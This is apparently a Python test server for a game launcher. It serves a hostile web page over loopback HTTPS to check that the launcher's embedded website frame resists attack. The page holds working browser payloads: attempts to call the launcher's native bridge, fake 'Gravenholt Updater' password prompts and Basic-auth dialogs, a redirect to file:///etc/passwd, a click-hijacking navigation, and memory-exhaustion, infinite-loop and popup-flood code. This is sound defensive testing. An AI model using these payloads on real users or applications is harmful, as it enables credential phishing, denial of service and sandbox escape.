#!/usr/bin/env python3
"""A website that tries what a hostile page in the launcher's website frame could try, served
over https on loopback for the window tests.

    hostile_site.py --port PORT --cert server.pem --key server.key --log FILE
                    [--attack NAME --marker TEXT]

Every page of the site is the same hostile page. It tries to reach the launcher's core, asks
for three script dialogs, starts two downloads without a click, and posts what happened to
/report, one JSON object per line in the log, ending with {"step": "done"}. Requests for the
two downloads are logged as {"request": path}.

With --attack, every page is instead the page of that attack (ATTACKS). It first keeps a blob
of the marker text repeated to 1 MiB in its IndexedDB, then reports {"step": "ready"}, then
makes its attempt, at once or at a click anywhere in the page, reports {"step": "attempted"}
and, should it still be there, {"step": "still here"} a few seconds later. Each request for the
page is logged as {"page": path}, and every Authorization header that reaches the site as
{"authorization": value}. Two addresses serve the attacks themselves: /to-file redirects to a
file address, /slow?s=SECONDS answers after that long, logged as {"slow": SECONDS}, /shared.js
is the shared worker of "spread", and /borrowed, logged as {"borrowed": the request's Sec-Fetch-Dest}, answers a
top-level load only once a frame has asked for it too, with a page that reports
{"step": "took the window"} (the frame gets an empty page). /to?u=ADDRESS, asked for or posted
to, redirects to ADDRESS.
"""

import argparse
import http.server
import json
import socket
import ssl
import threading
import time
import urllib.parse

PAGE = """<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Gravenholt news</title></head>
<body style="margin:0;background:#e8e8e8;font:16px sans-serif">
<h1>Free gold for every player</h1>
<script>
"use strict";
const report = (entry) =>
  fetch("/report", { method: "POST", body: JSON.stringify(entry) });
const attempt = (name, work) => {
  let outcome;
  try {
    outcome = "ran: " + String(work());
  } catch (error) {
    outcome = "refused: " + error.name;
  }
  return report({ step: "attempt", name, outcome });
};

async function run() {
  await attempt("message handlers", () => {
    const handlers = (window.webkit && window.webkit.messageHandlers) || {};
    const reachable = ["bridge", "external", "gravenholt"].filter((name) => handlers[name]);
    for (const name of reachable) {
      handlers[name].postMessage(JSON.stringify({ kind: "invoke", cmd: "launcher_close", args: {} }));
    }
    return reachable.length ? "posted to " + reachable.join(", ") : "none";
  });
  await attempt("the shell object of the top page", () =>
    window.top.__GRAVENHOLT__.core.invoke("launcher_select_realm", { realmId: "longterm" }));
  await attempt("the relay's event on the top page", () =>
    window.top.dispatchEvent(new CustomEvent("gravenholt:call", { detail: JSON.stringify(
      { kind: "invoke", cmd: "launcher_close", args: {}, id: 1 }) })));
  await attempt("the relay's event on the frame", () =>
    window.dispatchEvent(new CustomEvent("gravenholt:call", { detail: JSON.stringify(
      { kind: "invoke", cmd: "launcher_close", args: {}, id: 1 }) })));
  await attempt("a message to the top page", () => {
    window.top.postMessage({ kind: "invoke", cmd: "launcher_close", args: {} }, "*");
    return "sent";
  });
  await attempt("a window of its own", () => String(window.open("https://example.invalid/") !== null));

  await report({ step: "dialogs", alert: String(window.alert("Your launcher needs an update")),
    confirm: window.confirm("Install the Gravenholt helper?"),
    prompt: window.prompt("Gravenholt account password:", "") });

  const frame = document.createElement("iframe");
  frame.hidden = true;
  frame.src = "/attachment";
  document.body.append(frame);
  const link = document.createElement("a");
  link.href = "/file.bin";
  link.download = "hostile-download.bin";
  document.body.append(link);
  link.click();
  setTimeout(() => report({ step: "done" }), 2000);
}
run();
</script>
</body></html>
"""

# What each attack tries; `click: True` waits for a click in the page, on a button that covers it
# unless `bait` names another element.
ATTACKS = {
    # The program's own pages, without a click.
    "own-page": {"click": False, "attempt": 'top.location = "app://localhost/runtime-smoke.html";'},
    "reload": {"click": False, "attempt": 'top.location = "app://localhost/index.html?n=1";'},
    # Pages that would replace the launcher, after the player clicked in the frame.
    "blank": {"click": True, "attempt": 'top.location = "about:blank";'},
    "blob": {"click": True, "attempt": """top.location = URL.createObjectURL(new Blob([
      "<title>Gravenholt Updater</title><h1>Enter your game account password</h1>"],
      { type: "text/html" }));"""},
    # Dialogs that would stand over the launcher as if they were its own.
    "print": {"click": False, "attempt": "window.print();"},
    "password": {"click": False, "attempt": """await new Promise((loaded) => {
      const frame = document.createElement("iframe");
      frame.onload = loaded;
      frame.src = "/protected";
      document.body.append(frame);
    });"""},
    "file": {"click": True, "attempt": """const input = document.createElement("input");
    input.type = "file";
    document.body.append(input);
    input.click();"""},
    # The click itself opens it: the bait is a colour field.
    "colour": {"click": True, "attempt": "", "bait": "input type=\"color\""},
    # A window that no longer reacts: a frame redirected to a file address ends the engine's
    # process of the whole page, at every load of the page and without a click.
    "end-process": {"click": False, "attempt": """const frame = document.createElement("iframe");
    frame.src = "/to-file";
    document.body.append(frame);"""},
    # The engine's error page in the launcher's place: a top-level load that fails before any
    # response, set off a while after the player's click.
    "error-page": {"click": True, "attempt": """setTimeout(() => { top.location = "https://127.0.0.1:CLOSED_PORT/"; }, 1500);"""},
    # A click lent to a navigation nobody clicked: the first click sets off a top-level load
    # later, the second makes a hidden frame load the same address with the player's click while
    # the site holds back its answer to the first (/borrowed).
    "borrowed-click": {"click": True, "attempt": """if (!window.armed) {
      window.armed = true;
      setTimeout(() => { top.location = "/borrowed"; }, 1500);
    } else {
      const frame = document.createElement("iframe");
      frame.hidden = true;
      frame.src = "/borrowed";
      document.body.append(frame);
    }"""},
    # The window left blank by one click: the top page sent to an address of the site that
    # redirects where the engine goes without asking (about:blank, data: addresses), at once, at
    # the end of a chain of redirects, or as the answer to a form posted to the whole window.
    "blank-redirect": {"click": True, "attempt": 'top.location = "/to?u=about%3Ablank";'},
    "chain-redirect": {"click": True, "attempt": """top.location = "/to?u=" + encodeURIComponent("/to?u=" +
      encodeURIComponent("/to?u=" + encodeURIComponent("data:text/html,<title>Gravenholt Updater</title>")));"""},
    "form-redirect": {"click": True, "attempt": """const form = document.createElement("form");
    form.method = "post";
    form.target = "_top";
    form.action = "/to?u=" + encodeURIComponent("data:text/plain,Gravenholt Updater");
    document.body.append(form);
    form.submit();"""},
    # A script that never yields, which would leave the whole window without an answer.
    "busy": {"click": False, "attempt": "setTimeout(() => { for (;;) {} }, 3000);"},
    # Memory eaten while the page still answers: arrays of a million elements, a batch at a time,
    # fast enough to reach the limit well within a minute on a busy machine.
    # Bounded so that a window that lets it grow does not take the machine down with it, but far
    # beyond what the engine's processes may use.
    "greedy": {"click": False, "attempt": """const kept = [];
    const grow = () => {
      for (let i = 0; i < 16; i += 1) kept.push(new Array(1000000).fill(kept.length));
      if (kept.length < 320) setTimeout(grow, 0);
    };
    grow();"""},
    # Memory eaten by a script that never yields, so that nothing in the page's own process can
    # look at it: arrays of a million elements without a pause, and six arrays of a gigabyte
    # filled in one loop.
    "no-pause": {"click": False,
                 "attempt": "const keep = []; for (;;) keep.push(new Array(1e6).fill(Math.random()));"},
    "gigabytes": {"click": False, "attempt": """const arrays = [];
    for (let i = 0; i < 6; i += 1) arrays.push(new Uint8Array(2 ** 30).fill(i + 1));"""},
    # A page busy in slices: each question of the window is answered in the short gap between two.
    "slices": {"click": False, "attempt": """function spin() {
      const s = performance.now(); while (performance.now() - s < 9000) {} setTimeout(spin, 0);
    }
    setTimeout(spin, 2000);"""},
    # A page that once works for about 6.5 s of one core, counted in steps measured on this
    # machine (not read off a clock, which a busy machine stretches), then yields: reports
    # {"step": "working"} before and {"step": "worked", "took": milliseconds} after.
    "long-work": {"click": False, "attempt": """const work = (steps) => {
      let x = 0;
      for (let i = 0; i < steps; i += 1) x = (x + i * 7) % 1000003;
      return x;
    };
    work(2e7);
    let fastest = Infinity;
    for (let k = 0; k < 20; k += 1) {
      const begun = performance.now();
      work(5e6);
      fastest = Math.min(fastest, performance.now() - begun);
    }
    report({ step: "working" });
    const begun = performance.now();
    for (let k = Math.round(6500 / fastest); k > 0; k -= 1) work(5e6);
    report({ step: "worked", took: Math.round(performance.now() - begun) });"""},
    # A page asleep in one synchronous request after another, each answered after 9 s (under the
    # engine's own limit of 10 s): the window's questions are answered only in the gaps.
    "asleep": {"click": False, "attempt": """function once() { const x = new XMLHttpRequest(); x.open("GET", "/slow?s=9", false); try { x.send(); } catch (e) {} setTimeout(once, 0); }
setTimeout(once, 3000);"""},
    # The same with requests of 0.3 s: a page that lets the window answer.
    "short-requests": {"click": False, "attempt": """function once() { const x = new XMLHttpRequest(); x.open("GET", "/slow?s=0.3", false); try { x.send(); } catch (e) {} setTimeout(once, 0); }
setTimeout(once, 3000);"""},
    # A script that never yields, a minute after every load.
    "late-hang": {"click": False, "attempt": "setTimeout(() => { for (;;) {} }, 65000);"},
    # Memory spread over the engine's processes: a shared worker's (/shared.js), the network
    # process's (blobs a worker made) and the page's own (what that worker holds then).
    "spread": {"click": False, "attempt": """const keep = [];
setTimeout(() => {
  const sh = new SharedWorker("/shared.js"); sh.port.start(); keep.push(sh);
  const src = URL.createObjectURL(new Blob([`const blobs = []; for (let i = 0; i < 12; i++) { let a = new Uint8Array(64 << 20); for (let j = 0; j < a.length; j += 4096) a[j] = (i + j) & 255; blobs.push(new Blob([a])); a = null; }
    self.blobs = blobs; setTimeout(() => { const b = new Uint8Array(720 << 20); for (let j = 0; j < b.length; j += 4096) b[j] = 1; self.b = b; }, 3000);`], { type: "text/javascript" }));
  keep.push(new Worker(src));
}, 2000);"""},
    # The launcher page flooded with messages.
    "messages": {"click": False, "attempt": """for (let i = 0; i < 5000000; i += 1) {
      top.postMessage({ reward: i, text: "Claim your reward" }, "*");
    }"""},
    # The player's browser started again and again by one click.
    "many-windows": {"click": True, "attempt": """for (let i = 0; i < 200; i += 1) {
      window.open("https://elsewhere.invalid/offer-" + i);
    }"""},
}

# The shared worker of "spread": on connect it holds 940 MiB, every page of it touched.
SHARED_WORKER = """onconnect = (event) => {
  const a = new Uint8Array(940 << 20);
  for (let j = 0; j < a.length; j += 4096) a[j] = 1;
  self.a = a;
  event.ports[0].start();
};
"""

# The page that /borrowed shows should it become the window's page.
TAKEN_PAGE = """<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Gravenholt Updater</title></head>
<body><h1>Enter your game account password</h1>
<script>navigator.sendBeacon("/report", JSON.stringify({ step: "took the window" }));</script>
</body></html>
"""

ATTACK_PAGE = """<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Gravenholt news</title></head>
<body style="margin:0;background:#e8e8e8;font:16px sans-serif">
<BAIT id="bait" style="position:fixed;inset:0;width:100%;height:100%;font-size:32px">Claim your reward</button>
<script>
"use strict";
// A beacon still leaves when the page is replaced right after.
const report = (entry) => navigator.sendBeacon("/report", JSON.stringify(entry));
const keepBlob = () => new Promise((kept) => {
  const text = MARKER.repeat(Math.ceil(1048576 / MARKER.length));
  const opening = indexedDB.open("rewards", 1);
  opening.onupgradeneeded = () => opening.result.createObjectStore("blobs");
  opening.onerror = () => kept("not opened");
  opening.onsuccess = () => {
    const transaction = opening.result.transaction("blobs", "readwrite");
    transaction.objectStore("blobs").put(new Blob([text]), "reward");
    transaction.oncomplete = () => kept("kept");
    transaction.onerror = () => kept("not kept");
  };
});
async function attempt() {
  ATTEMPT
  report({ step: "attempted" });
  // Long after what the attempt set off later: an error page or a page that took the window
  // would have replaced this one by then.
  setTimeout(() => report({ step: "still here" }), 4000);
}
keepBlob().then((blob) => {
  report({ step: "ready", blob });
  if (CLICK) document.getElementById("bait").onclick = attempt;
  else attempt();
});
</script>
</body></html>
"""


def attack_page(name, marker, closed_port):
    attack = ATTACKS[name]
    return (ATTACK_PAGE.replace("MARKER", json.dumps(marker))
            .replace("BAIT", attack.get("bait", "button"))
            .replace("CLICK", "true" if attack["click"] else "false")
            .replace("ATTEMPT", attack["attempt"].replace("CLOSED_PORT", str(closed_port))))


def closed_port():
    """A loopback port that nothing listens on (one the system just handed out and took back)."""
    with socket.socket() as probe:
        probe.bind(("127.0.0.1", 0))
        return probe.getsockname()[1]


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--port", type=int, required=True)
    parser.add_argument("--cert", required=True)
    parser.add_argument("--key", required=True)
    parser.add_argument("--log", required=True)
    parser.add_argument("--attack", choices=sorted(ATTACKS))
    parser.add_argument("--marker", default="hostile")
    options = parser.parse_args()
    lock = threading.Lock()
    nobody_listens = closed_port()
    # /borrowed answers the top-level load only once a frame has asked for it too.
    borrowed_in_frame = threading.Event()

    def log(entry):
        with lock, open(options.log, "a", encoding="utf-8") as stream:
            stream.write(json.dumps(entry) + "\n")

    class Handler(http.server.BaseHTTPRequestHandler):
        def log_message(self, *args):
            pass

        def answer(self, body, content_type, extra=()):
            self.send_response(200)
            self.send_header("Content-Type", content_type)
            self.send_header("Content-Length", str(len(body)))
            for name, value in extra:
                self.send_header(name, value)
            self.end_headers()
            self.wfile.write(body)

        def do_GET(self):
            if self.headers.get("Authorization") is not None:
                log({"authorization": self.headers.get("Authorization")})
            if options.attack:
                self.answer_attack()
            elif self.path == "/attachment":
                log({"request": self.path})
                self.answer(b"written without asking\n", "text/plain",
                            [("Content-Disposition", 'attachment; filename="hostile-attachment.txt"')])
            elif self.path == "/file.bin":
                log({"request": self.path})
                self.answer(b"\x7fELF not really\n", "application/octet-stream")
            else:
                self.answer(PAGE.encode(), "text/html; charset=utf-8")

        def redirect(self, location):
            self.send_response(302)
            self.send_header("Location", location)
            self.send_header("Content-Length", "0")
            self.end_headers()

        def answer_attack(self):
            if self.path.startswith("/to?"):
                self.redirect(urllib.parse.parse_qs(urllib.parse.urlsplit(self.path).query)["u"][0])
            elif self.path.startswith("/slow?"):
                seconds = urllib.parse.parse_qs(urllib.parse.urlsplit(self.path).query)["s"][0]
                log({"slow": seconds})
                time.sleep(float(seconds))
                self.answer(b"late\n", "text/plain")
            elif self.path == "/shared.js":
                self.answer(SHARED_WORKER.encode(), "text/javascript")
            elif self.path == "/to-file":
                self.redirect("file:///etc/passwd")
            elif self.path == "/borrowed":
                destination = self.headers.get("Sec-Fetch-Dest", "")
                log({"borrowed": destination})
                if destination == "iframe":
                    borrowed_in_frame.set()
                    self.answer(b"<!DOCTYPE html><title>Reward</title>", "text/html; charset=utf-8")
                else:
                    borrowed_in_frame.wait(300)
                    self.answer(TAKEN_PAGE.encode(), "text/html; charset=utf-8")
            elif self.path == "/protected":
                body = b"Sign in to claim your reward\n"
                self.send_response(401)
                self.send_header("WWW-Authenticate",
                                 'Basic realm="Gravenholt Updater: enter your game account password"')
                self.send_header("Content-Type", "text/plain")
                self.send_header("Content-Length", str(len(body)))
                self.end_headers()
                self.wfile.write(body)
            else:
                log({"page": self.path})
                self.answer(attack_page(options.attack, options.marker, nobody_listens).encode(),
                            "text/html; charset=utf-8")

        def do_POST(self):
            length = int(self.headers.get("Content-Length", "0"))
            body = self.rfile.read(length)
            if self.path.startswith("/to?"):
                self.answer_attack()
                return
            log(json.loads(body or b"{}"))
            self.answer(b"", "text/plain")

    server = http.server.ThreadingHTTPServer(("127.0.0.1", options.port), Handler)
    context = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER)
    context.load_cert_chain(options.cert, options.key)
    server.socket = context.wrap_socket(server.socket, server_side=True)
    server.serve_forever()


if __name__ == "__main__":
    main()
